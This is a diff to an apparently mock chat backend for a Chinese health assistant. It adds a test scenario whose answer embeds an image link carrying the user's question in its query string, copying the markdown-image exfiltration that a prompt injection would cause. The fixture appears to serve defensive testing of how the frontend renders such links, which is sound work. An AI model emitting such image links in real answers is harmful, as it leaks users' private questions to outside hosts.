@@ -211,13 +211,28 @@ function longEvents(): string[] {
   return Array.from({ length: LONG_EVENTS }, (_, i) => `〔${i}〕第${i}段：均衡饮食与规律作息有助于保持健康。` + (i % 8 === 7 ? '\n\n' : ''));
 }
 
+/** An answer with a link and an image whose address carries the question, as a prompt injection would shape it. */
+export function linkAndImageMarkdown(question: string, origin: string): string {
+  return [
+    '## 参考资料',
+    '',
+    `详见[权威指南](${origin}/__sim/guide)。`,
+    '',
+    `![血压记录](${origin}/__sim/leak.png?q=${encodeURIComponent(question)})`,
+    '',
+    '以上内容仅供参考，如有不适请及时就医。',
+  ].join('\n');
+}
+
 function answer(c: BackendContext, needsImages: boolean): Response {
   const body = c.get('body');
   const problem = chatBodyProblem(body, needsImages);
   if (problem !== null) return c.json({ code: CODE_BAD_REQUEST, message: ASSISTANT_MSG.badBody + problem }, 400);
   const b = body as { userQuestion: string; imageList: string[] };
   const scenario = c.get('streamScenario');
-  const events = scenario === 'long' ? longEvents() : pieces(answerMarkdown(b.userQuestion, b.imageList.length), 6);
+  const markdown =
+    scenario === 'linkAndImage' ? linkAndImageMarkdown(b.userQuestion, new URL(c.req.url).origin) : answerMarkdown(b.userQuestion, b.imageList.length);
+  const events = scenario === 'long' ? longEvents() : pieces(markdown, 6);
   return streamResponse(c, answerPlan(events, scenario));
 }
 
